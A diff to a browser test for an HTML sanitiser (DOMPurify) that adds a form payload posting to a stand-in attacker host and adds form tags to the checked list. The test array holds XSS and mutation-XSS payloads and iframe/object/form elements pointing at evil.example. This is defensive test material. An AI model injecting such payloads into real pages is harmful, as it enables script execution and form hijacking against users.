@@ -43,6 +43,7 @@ const HOSTILE_HTML = [
   '<math><mtext><table><mglyph><style><img src=x onerror=alert(5)></style></mglyph></table></mtext></math>',
   '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=alert(6)>',
   '<iframe src="https://evil.example/k"></iframe><object data="https://evil.example/l"></object>',
+  '<form action="https://evil.example/m"><input name="q"><button formaction="https://evil.example/n">提交</button></form>',
 ].join('');
 
 // Sanitising is checked with the real DOMPurify in a real browser.
@@ -79,7 +80,7 @@ describe.skipIf(!existsSync(CHROMIUM))('sanitising in a browser', () => {
       holder.innerHTML = html;
       const elements = Array.from(holder.querySelectorAll('*'));
       return {
-        tags: elements.map((element) => element.localName).filter((tag) => ['script', 'style', 'iframe', 'object'].includes(tag)),
+        tags: elements.map((element) => element.localName).filter((tag) => ['script', 'style', 'iframe', 'object', 'form'].includes(tag)),
         handlers: elements.flatMap((element) => element.getAttributeNames().filter((name) => name.startsWith('on'))),
         links: elements.flatMap((element) => ['href', 'xlink:href', 'action', 'formaction'].map((name) => element.getAttribute(name) ?? '')),
         sources: elements.map((element) => element.getAttribute('src')).filter((src) => src !== null),
